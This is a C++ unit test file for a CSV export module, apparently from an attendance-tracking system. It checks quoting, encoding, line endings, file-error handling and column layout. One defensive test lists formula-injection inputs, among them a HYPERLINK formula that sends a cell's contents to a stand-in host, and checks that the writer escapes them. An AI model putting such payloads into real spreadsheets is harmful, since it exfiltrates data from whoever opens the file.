/*
 * Pins down the CSV output from single cells up to whole files. The cell tests call csv_field
 * directly and fix its quoting and its guard against formulas. The file tests export into a
 * temporary folder and compare the raw bytes, so separators, line ends and encoding all count.
 * Others make the export fail in different ways and expect a CsvWriteError each time. The last
 * test ties the attendance headers to the row built from the matching fields.
 */
#include "utils/csv_writer.h"

#include "support/temp_dir.h"

#include <gtest/gtest.h>

#include <fstream>
#include <iterator>
#include <sys/stat.h>
#include <unistd.h>

namespace {

// Binary mode keeps CR and LF exactly as stored. A file that cannot be opened reads as an empty
// string, so the comparison fails rather than the helper.
std::string read_bytes(const std::filesystem::path& path)
{
    std::ifstream file(path, std::ios::binary);
    return {std::istreambuf_iterator<char>(file), std::istreambuf_iterator<char>()};
}

TEST(CsvField, QuotesOnlyWhenNeededAndDoublesQuotes)
{
    // A comma, a quote, CR or LF brings on quoting; spaces, semicolons and non-ASCII text do not.
    // A lone quote becomes four: it is doubled, then wrapped in a pair.
    const struct {
        const char* value;
        const char* expected;
    } cases[] = {
        {"", ""},
        {"plain", "plain"},
        {"with space", "with space"},
        {"  padded ", "  padded "},
        {"a,b", "\"a,b\""},
        {"say \"hi\"", "\"say \"\"hi\"\"\""},
        {"\"", "\"\"\"\""},
        {"line\nbreak", "\"line\nbreak\""},
        {"carriage\rreturn", "\"carriage\rreturn\""},
        {"semi;colon", "semi;colon"},
        {"Desk › Zone", "Desk › Zone"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.value);
        EXPECT_EQ(qv::csv_field(c.value), c.expected);
    }
}

TEST(CsvField, CellsASpreadsheetWouldRunAsFormulasAreWrittenAsText)
{
    // An apostrophe goes in front when the first character is one of these, and quoting is decided
    // afterwards: the CR case ends up quoted with the apostrophe inside, the tab case unquoted.
    // Only the first character counts, so "Ada =1+1" stays as it is.
    const struct {
        const char* value;
        const char* expected;
    } cases[] = {
        {"=1+1", "'=1+1"},
        {"+31 20 555", "'+31 20 555"},
        {"-2+3", "'-2+3"},
        {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
        {"\t=1", "'\t=1"},
        {"\r=1", "\"'\r=1\""},
        {"=HYPERLINK(\"http://x.example/?\"&A1,\"Ada\")", "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"Ada\"\")\""},
        {"Ada =1+1", "Ada =1+1"},
        {"'=1", "'=1"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.value);
        EXPECT_EQ(qv::csv_field(c.value), c.expected);
    }
}

TEST(ExportDataToCsv, WritesUtf8RowsEndedByCrLfWithoutBom)
{
    qv::test::TempDir dir;
    const auto path = dir / "export.csv";
    qv::export_data_to_csv(path, {"Name", "Note"},
                           {{"李小龍", "مرحبا, world"}, {"Zoë 😀", "say \"hi\"\nbye"}, {"", ""}});
    // The line break inside a cell stays a bare LF while rows end in CR LF, and a row of two empty
    // cells still writes its comma.
    EXPECT_EQ(read_bytes(path), "Name,Note\r\n"
                                "李小龍,\"مرحبا, world\"\r\n"
                                "Zoë 😀,\"say \"\"hi\"\"\nbye\"\r\n"
                                ",\r\n");
}

TEST(ExportDataToCsv, HeaderOnlyWhenThereAreNoRows)
{
    qv::test::TempDir dir;
    qv::export_data_to_csv(dir / "empty.csv", {"A", "B"}, {});
    EXPECT_EQ(read_bytes(dir / "empty.csv"), "A,B\r\n");
}

TEST(ExportDataToCsv, OverwritesAnExistingFile)
{
    qv::test::TempDir dir;
    const auto path = dir / "export.csv";
    // The first export is longer than the second, so bytes left over from it would show up if the
    // file were not cut.
    qv::export_data_to_csv(path, {"Old"}, {{"a much longer first version of the file"}, {"x"}});
    qv::export_data_to_csv(path, {"New"}, {{"1"}});
    EXPECT_EQ(read_bytes(path), "New\r\n1\r\n");
}

TEST(ExportDataToCsv, FileErrorsReachTheCallerWithThePath)
{
    qv::test::TempDir dir;
    const auto missing_folder = dir / "no-such-folder" / "export.csv";
    try {
        qv::export_data_to_csv(missing_folder, {"A"}, {});
        FAIL() << "expected CsvWriteError";
    } catch (const qv::CsvWriteError& error) {
        EXPECT_NE(std::string(error.what()).find(missing_folder.string()), std::string::npos) << error.what();
    }
    // A folder where the file should be.
    EXPECT_THROW(qv::export_data_to_csv(dir.path(), {"A"}, {}), qv::CsvWriteError);
}

TEST(ExportDataToCsv, ReadOnlyFileIsReported)
{
    // Root ignores permission bits, so the export would succeed and the test would fail for no
    // reason.
    if (geteuid() == 0)
        GTEST_SKIP() << "root writes through read-only permissions";
    qv::test::TempDir dir;
    const auto path = dir / "locked.csv";
    // The file has to be created while it is still writable, and only then locked.
    qv::export_data_to_csv(path, {"A"}, {});
    ASSERT_EQ(chmod(path.c_str(), 0444), 0);
    EXPECT_THROW(qv::export_data_to_csv(path, {"A"}, {{"1"}}), qv::CsvWriteError);
}

TEST(ExportDataToCsv, FailedWriteIsReported)
{
    // Opening succeeds, every write fails with "No space left on device".
    if (!std::filesystem::exists("/dev/full"))
        GTEST_SKIP() << "/dev/full is not available";
    // So little output may sit in a buffer, in which case the failure only appears on flushing or
    // closing.
    EXPECT_THROW(qv::export_data_to_csv("/dev/full", {"A"}, {{"1"}}), qv::CsvWriteError);
}

TEST(AttendanceCsv, HeaderAndRowFollowTheColumnOrder)
{
    EXPECT_EQ(qv::attendance_csv_headers(),
              (std::vector<std::string>{"Employee Code", "Employee Name", "Department", "Date", "First Check-in",
                                        "Last Sighting", "Total Active Time", "Workstation Time", "Break Room Time",
                                        "Status", "Last Camera", "Last Zone"}));

    qv::AttendanceCsvFields fields;
    fields.employee_code = "EMP-007";
    fields.employee_name = "Ada Lovelace";
    fields.department = "R&D";
    fields.date = "2026-03-04";
    fields.first_seen = "09:00:00";
    fields.last_seen = "17:05:09";
    // 7509 is 2 × 3600 + 5 × 60 + 9, giving "2h 05m 09s", and 309 gives "5m 09s". Leading units
    // that are zero are left out, and the units after the first are padded to two digits.
    fields.total_active_seconds = 7509;
    fields.workstation_seconds = 309;
    fields.breakroom_seconds = 0;
    fields.status = "Late (+12m)";
    fields.current_camera = "Lobby";
    EXPECT_EQ(qv::attendance_csv_row(fields),
              (std::vector<std::string>{"EMP-007", "Ada Lovelace", "R&D", "2026-03-04", "09:00:00", "17:05:09",
                                        "2h 05m 09s", "5m 09s", "0s", "Late (+12m)", "Lobby", ""}));
}

} // namespace
